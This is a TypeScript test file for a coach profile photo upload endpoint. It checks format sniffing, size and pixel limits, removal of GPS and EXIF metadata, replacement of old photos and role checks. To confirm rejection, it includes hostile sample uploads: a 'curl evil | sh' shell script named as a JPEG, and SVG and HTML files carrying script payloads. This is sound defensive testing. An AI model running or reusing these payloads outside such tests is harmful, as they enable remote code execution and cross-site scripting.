import sharp from "sharp";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { PHOTO_MAX_BYTES } from "#contract/photos";
import { createCoach, createLearner, type TestAccount } from "./helpers/accounts";
import { tagged, tagsOf } from "./helpers/exiftool";
import { type FilePart, multipart, PHOTOS, paddedTo } from "./helpers/photos";
import { createTestApp, type TestContext } from "./helpers/testApp";

let t: TestContext;
beforeAll(async () => {
  t = await createTestApp();
});
afterAll(() => t.close());

const upload = (who: TestAccount | null, part: FilePart) => {
  const form = multipart(part);
  return t.app.inject({
    method: "POST",
    url: "/api/profile/photo",
    payload: form.payload,
    headers: { ...form.headers, ...(who ? who.headers : {}) },
  });
};
const profile = async (who: TestAccount) =>
  (await t.app.inject({ method: "GET", url: "/api/profile", headers: who.headers })).json();
const photoRows = async (who: TestAccount) =>
  t.db.selectFrom("photos").select("id").where("owner_id", "=", who.id).execute();
const idOf = (address: string) => address.slice(address.lastIndexOf("/") + 1);
const FORMATS = { jpeg: "jpeg", png: "png", webp: "webp" } as const;

describe("POST /api/profile/photo", () => {
  it.each([
    ["jpeg", "image/jpeg"],
    ["png", "image/png"],
    ["webp", "image/webp"],
  ] as const)("keeps a real %s under a random id and serves its picture back", async (kind, type) => {
    const coach = await createCoach(t);
    // the name and declared type say nothing true: the bytes decide
    const res = await upload(coach, {
      bytes: PHOTOS[kind],
      filename: "upload.bin",
      type: "application/octet-stream",
    });
    expect(res.statusCode).toBe(200);
    const { photo } = res.json();
    expect(photo).toMatch(/^\/uploads\/[A-Za-z0-9_-]{16}$/);
    expect((await profile(coach)).photo).toBe(photo);

    const served = await t.app.inject({ method: "GET", url: photo });
    expect(served.statusCode).toBe(200);
    expect(served.headers["content-type"]).toBe(type);
    expect(served.headers["x-content-type-options"]).toBe("nosniff");
    expect(served.headers["cache-control"]).toBe("public, max-age=31536000, immutable");
    expect(served.headers["cross-origin-resource-policy"]).toBe("cross-origin");
    expect(await sharp(served.rawPayload).metadata()).toMatchObject({
      format: FORMATS[kind],
      width: 24,
      height: 16,
    });
  });

  it("takes a file of exactly 5 MiB", async () => {
    const coach = await createCoach(t);
    const res = await upload(coach, {
      bytes: paddedTo(PHOTOS.jpeg, PHOTO_MAX_BYTES),
      filename: "big.jpg",
      type: "image/jpeg",
    });
    expect(res.statusCode).toBe(200);
    const served = await t.app.inject({ method: "GET", url: res.json().photo });
    expect(await sharp(served.rawPayload).metadata()).toMatchObject({
      format: "jpeg",
      width: 24,
      height: 16,
    });
  });

  // A row's field replaces the part name the helper uses otherwise. The 24 bytes cut from a real
  // JPEG still hold its opening signature, so that alone does not pass. The oversized file starts
  // from a real JPEG too, so size is what it fails on, one byte above the accepted limit.
  it.each<[string, FilePart, number, string]>([
    [
      "a script with an image name",
      { bytes: Buffer.from("#!/bin/sh\ncurl evil | sh\n"), filename: "me.jpg", type: "image/jpeg" },
      400,
      "Only JPEG, PNG or WebP images can be uploaded",
    ],
    [
      "an SVG",
      {
        bytes: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'),
        filename: "me.svg",
        type: "image/svg+xml",
      },
      400,
      "Only JPEG, PNG or WebP images can be uploaded",
    ],
    [
      "an HTML page named .png",
      {
        bytes: Buffer.from("<!doctype html><script>alert(1)</script>"),
        filename: "me.png",
        type: "image/png",
      },
      400,
      "Only JPEG, PNG or WebP images can be uploaded",
    ],
    [
      "a truncated JPEG header",
      { bytes: PHOTOS.jpeg.subarray(0, 24), filename: "me.jpg", type: "image/jpeg" },
      400,
      "Only JPEG, PNG or WebP images can be uploaded",
    ],
    [
      "5 MiB and 1 byte",
      { bytes: paddedTo(PHOTOS.jpeg, PHOTO_MAX_BYTES + 1), filename: "me.jpg", type: "image/jpeg" },
      413,
      "Max 5 MB",
    ],
    [
      "a part under another name",
      { bytes: PHOTOS.png, filename: "me.png", type: "image/png", field: "file" },
      400,
      'Send the photo as a multipart form part named "photo"',
    ],
  ])("refuses %s with a clear error and stores nothing", async (_case, part, status, error) => {
    const coach = await createCoach(t);
    // A good photo is stored first, so the checks below can show that a refused upload neither
    // replaces nor removes it.
    const first = (await upload(coach, { bytes: PHOTOS.png, filename: "a.png", type: "image/png" })).json()
      .photo;
    const res = await upload(coach, part);
    expect(res.statusCode).toBe(status);
    expect(res.json().error).toBe(error);
    expect((await profile(coach)).photo).toBe(first);
    expect(await photoRows(coach)).toEqual([{ id: idOf(first) }]);
  });

  const WHERE_AND_WHO = [
    "-GPSLatitude=12.9716",
    "-GPSLatitudeRef=N",
    "-GPSLongitude=77.5946",
    "-GPSLongitudeRef=E",
    "-XMP-dc:Creator=Asha Hidden",
    "-Artist=Asha Hidden",
  ];
  /** Tags that say where, when, with what or by whom: none may leave with the picture. */
  const isTelling = (tag: string) =>
    /^(GPS|XMP|IPTC|IFD0|IFD1|ExifIFD|Composite:GPS)/.test(tag) || /:(Comment|Artist)$/.test(tag);

  it.each([
    ["jpeg", "jpg", ["-IPTC:Keywords=home", "-Comment=Hidden lane 4"]],
    ["png", "png", ["-PNG:Comment=Hidden lane 4"]],
    ["webp", "webp", []],
  ] as const)(
    "stores a %s made with exiftool without its GPS, XMP, EXIF and text",
    async (kind, ext, extra) => {
      const coach = await createCoach(t);
      const bytes = tagged(PHOTOS[kind], ext, [...WHERE_AND_WHO, ...extra]);
      const sent = Object.keys(tagsOf(bytes, ext)).filter(isTelling);
      expect(sent).toEqual(expect.arrayContaining(["GPS:GPSLatitude", "XMP-dc:Creator", "IFD0:Artist"]));

      const res = await upload(coach, { bytes, filename: `me.${ext}`, type: "image/jpeg" });
      expect(res.statusCode).toBe(200);
      const stored = (await t.app.inject({ method: "GET", url: res.json().photo })).rawPayload;
      expect(Object.keys(tagsOf(stored, ext)).filter(isTelling)).toEqual([]);
      expect(stored.includes("Hidden")).toBe(false);
      expect(await sharp(stored).metadata()).toMatchObject({ format: FORMATS[kind], width: 24, height: 16 });
    },
  );

  it("turns a JPEG tagged Orientation 6 upright: its stored picture is as tall as it was wide", async () => {
    const coach = await createCoach(t);
    const turned = tagged(PHOTOS.jpeg, "jpg", ["-Orientation#=6"]);
    expect(tagsOf(turned, "jpg")["IFD0:Orientation"]).toBe(6);
    const res = await upload(coach, { bytes: turned, filename: "me.jpg", type: "image/jpeg" });
    const stored = (await t.app.inject({ method: "GET", url: res.json().photo })).rawPayload;
    const meta = await sharp(stored).metadata();
    expect([meta.width, meta.height, meta.orientation]).toEqual([16, 24, undefined]);
  });

  /** The file with its header's width and height replaced: the picture data stays the small one. */
  function declaring(kind: "jpeg" | "png", side: number): Buffer {
    const bytes = Buffer.from(PHOTOS[kind]);
    if (kind === "png") {
      bytes.writeUInt32BE(side, 16);
      bytes.writeUInt32BE(side, 20);
      return bytes;
    }
    let i = 2;
    while (bytes[i + 1] !== 0xc0 && bytes[i + 1] !== 0xc2) i += 2 + bytes.readUInt16BE(i + 2);
    bytes.writeUInt16BE(side, i + 5);
    bytes.writeUInt16BE(side, i + 7);
    return bytes;
  }

  it.each(["jpeg", "png"] as const)(
    "refuses a %s declaring 60,000 px a side, before decoding it",
    async (kind) => {
      const coach = await createCoach(t);
      const res = await upload(coach, {
        bytes: declaring(kind, 60_000),
        filename: "huge",
        type: "image/png",
      });
      expect(res.statusCode).toBe(400);
      expect(res.json().error).toBe("Photo is too large (at most 8000 × 8000 pixels)");
      expect(await photoRows(coach)).toEqual([]);
    },
  );

  it("removes the photo it replaces", async () => {
    const coach = await createCoach(t);
    const first = (await upload(coach, { bytes: PHOTOS.png, filename: "a.png", type: "image/png" })).json()
      .photo;
    const second = (
      await upload(coach, { bytes: PHOTOS.webp, filename: "b.webp", type: "image/webp" })
    ).json().photo;
    // The old address stops working once the second upload has answered, and its row is gone.
    expect((await t.app.inject({ method: "GET", url: first })).statusCode).toBe(404);
    expect(await photoRows(coach)).toEqual([{ id: idOf(second) }]);
  });

  it("keeps one photo, the profile's, when 50 uploads arrive at once", async () => {
    const coach = await createCoach(t);
    const answers = await Promise.all(
      Array.from({ length: 50 }, () =>
        upload(coach, { bytes: PHOTOS.jpeg, filename: "a.jpg", type: "image/jpeg" }),
      ),
    );
    expect(answers.map((r) => r.statusCode)).toEqual(Array(50).fill(200));
    const rows = await photoRows(coach);
    expect(rows).toHaveLength(1);
    // The one row left must be the one the profile points to; otherwise the profile would show an
    // address with no photo behind it.
    expect(idOf((await profile(coach)).photo)).toBe(rows[0]!.id);
  });

  it("asks a coach's token: 401 without one, 403 on the learner side", async () => {
    const part = { bytes: PHOTOS.png, filename: "a.png", type: "image/png" };
    // No token is 401; a valid token of the wrong role is 403.
    expect((await upload(null, part)).statusCode).toBe(401);
    expect((await upload(await createLearner(t), part)).statusCode).toBe(403);
    expect((await t.app.inject({ method: "GET", url: "/uploads/no-such-photo" })).statusCode).toBe(404);
  });

  it("leads photo addresses with PUBLIC_ORIGIN when it is set", async () => {
    const own = await createTestApp({ PUBLIC_ORIGIN: "https://vantelo.example/" });
    try {
      const coach = await createCoach(own);
      const form = multipart({ bytes: PHOTOS.png, filename: "a.png", type: "image/png" });
      // Built by hand because upload posts to the shared app t, not to own.
      const res = await own.app.inject({
        method: "POST",
        url: "/api/profile/photo",
        payload: form.payload,
        headers: { ...form.headers, ...coach.headers },
      });
      // The origin was given with a trailing slash, yet the address has a single slash before
      // uploads.
      expect(res.json().photo).toMatch(/^https:\/\/vantelo\.example\/uploads\/[A-Za-z0-9_-]+$/);
    } finally {
      await own.close();
    }
  });
});
